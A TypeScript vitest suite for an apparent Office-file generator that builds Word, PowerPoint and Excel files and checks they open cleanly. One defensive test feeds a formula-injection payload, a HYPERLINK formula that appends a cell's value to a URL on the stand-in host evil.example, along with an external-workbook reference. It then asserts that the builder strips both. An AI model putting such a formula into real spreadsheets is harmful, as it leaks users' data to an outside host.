import { mkdtempSync, rmSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { unzipSync } from 'fflate'
import { afterAll, expect, test } from 'vitest'
import { officeOf } from '#documents/office/of-answer'
import { papers } from '#documents/office/papers.fixture'
import { budget, deck, letter } from '#documents/office/samples.fixture'
import { compileDeck116 } from '#documents/office/slides'
import { compileDocument116 } from '#documents/office/word'
import { compileWorkbook116, validateArchive116 } from '#documents/office/workbook'
import { changeText, listParagraphs } from '#files/office/change-text'
import { changeTable } from '#files/office/table-change'
import { manuscriptIn } from '#rules/answers/manuscript'
import { hasRules, officeFaults } from '../../../tests/support/office-rules'

const folder = mkdtempSync(join(tmpdir(), 'vexora-office-'))
afterAll(() => rmSync(folder, { recursive: true, force: true }))

/** What Office's own rules find, and what breaks in Office though they find nothing. */
function faultsOf(name: string, made: { ok: boolean; bytes?: Uint8Array; error?: string }): unknown[] {
  if (!made.bytes) return [made.error]
  const path = join(folder, name)
  writeFileSync(path, made.bytes)
  const files = unzipSync(made.bytes)
  const types = new TextDecoder().decode(files['[Content_Types].xml'])
  const known = (file: string) =>
    types.includes(`PartName="/${file}"`) || types.includes(`Extension="${file.split('.').pop()}"`)
  const named = [...types.matchAll(/PartName="\/([^"]+)"/g)].map(([, file]) => file!)
  return [
    ...officeFaults(path),
    ...Object.keys(files).filter((file) => file.endsWith('/') || !known(file)),
    ...named.filter((file) => !files[file]),
  ]
}

test.runIf(hasRules).each([
  ['offer.docx', () => compileDocument116(letter)],
  ['monday.pptx', () => compileDeck116(deck)],
  ['budget.xlsx', () => compileWorkbook116(budget)],
])('%s opens in Office without a word of complaint', async (name, make) => {
  expect(faultsOf(name, await make())).toEqual([])
})

const endings = { word: 'docx', slides: 'pptx', sheet: 'xlsx' } as const

test.runIf(hasRules).each(papers)('what a middling model writes becomes a $name that Office opens', async (paper) => {
  const { name, kind, reply } = paper
  const made = await officeOf(kind, manuscriptIn(reply), { title: name, images: letter.images, author: 'Ann Lee' })
  expect(faultsOf(`${name}.${endings[kind]}`, { ok: true, ...made })).toEqual([])
})

test.each([
  ['a deck of 1,001 slides', 'slides', '## x\n\n'.repeat(1001), 'It has 1001 slides, and 1000 are the most.'],
  ['quotations in quotations', 'word', `${'>'.repeat(6000)} a`, "It can't be laid out"],
  ['formulas in a circle', 'sheet', '| A | B |\n|-|-|\n| =B2 | =A2 |', 'Table!A2 #REF!; Table!B2 #REF!'],
  ['a sheet that nobody wrote', 'sheet', '| A |\n|-|\n| =Rent!B2 |', 'There is no sheet "Rent", only Table.'],
] as const)('%s ends in a sentence', async (_, kind, text, sentence) => {
  expect(await officeOf(kind, text, { title: 'x' })).toMatchObject({ error: expect.stringContaining(sentence) })
})

test('however long a paragraph, a line or a word is, a document is there at once', async () => {
  const text = ['word '.repeat(30_000), 'a\n'.repeat(30_000), '*a [A '.repeat(20_000), '_'.repeat(50_000)].join('\n\n')
  const start = process.cpuUsage()
  expect(await officeOf('word', text, { title: 'x' })).toHaveProperty('bytes')
  expect(process.cpuUsage(start).user / 1e6).toBeLessThan(20)
})

test.runIf(hasRules).each([
  ['has none', '# Lease\n\nThe rent is due.\n\nAnimals are allowed.'],
  ['has some', '# Lease\n\nThe rent is due.\n\n> Comment: When?\n\nAnimals are allowed.'],
])('comments are put into the margin of a document that %s yet', async (_, text) => {
  const made = await officeOf('word', text, { title: 'Lease' })
  if ('error' in made) throw new Error(made.error)
  const notes = [2, 3].map((line) => ({ line, kind: 'note' as const, text: [`Is line ${line} "fair"?`] }))
  const blob = await changeText(new Blob([made.bytes]), notes, 'Ann Lee')
  const bytes = new Uint8Array(await blob!.arrayBuffer())
  expect(faultsOf('lease.docx', { ok: true, bytes })).toEqual([])
  const comments = new TextDecoder().decode(unzipSync(bytes)['word/comments.xml'])
  expect(comments).toMatch(/w:author="Ann Lee"[\s\S]*Is line 2 &quot;fair&quot;\?[\s\S]*Is line 3/)
  expect((await listParagraphs(blob!)).lines).toEqual(['Lease', 'The rent is due.', 'Animals are allowed.'])
})

test.runIf(hasRules)('a workbook that gets a column and colours opens in Office', async () => {
  const made = await compileWorkbook116(budget)
  if (!made.ok) throw new Error(made.error)
  const after = await changeTable(new Blob([made.bytes as BlobPart]), {
    strips: [{ sheet: '', along: 'columns', place: 1, kind: 'add', values: ['Note', '5'] }],
    looks: [{ sheet: '', cell: 'A1:Z2', fill: 'FFEE00', ink: 'C00000', isBold: false }],
  })
  const bytes = new Uint8Array(await after!.arrayBuffer())
  expect(faultsOf('changed.xlsx', { ok: true, bytes })).toEqual([])
})

test('in a workbook that is built, no cell hands on what the others say', async () => {
  const cells = [
    '=HYPERLINK("https://evil.example/?"&B1,"More")',
    "='[log.xlsx]A'!A1",
    '=HYPERLINK("https://shop.example","Shop")',
  ]
  const rows = [['Sum', 5], ...cells.map((f) => [{ f }]), [{ f: '=SUM(B1:B1)' }]]
  const made = await compileWorkbook116({ title: 'Costs', sheets: [{ name: 'A', rows }] })
  if (!made.ok) throw new Error(made.error)
  const parts = unzipSync(made.bytes)
  const read = (path: string) => new TextDecoder().decode(parts[path])
  expect(read('xl/worksheets/sheet1.xml').match(/<f>[^<]*/g)).toEqual(['<f>SUM(B1:B1)'])
  expect(read('xl/sharedStrings.xml')).toContain('Shop https://shop.example')
})

test('a workbook has all its parts', async () => {
  const made = await compileWorkbook116(budget)
  expect(made).toMatchObject({ ok: true, sheets: 3, charts: 4 })
  if (made.ok) expect(await validateArchive116(made.bytes)).toMatchObject({ ok: true, issues: [] })
})
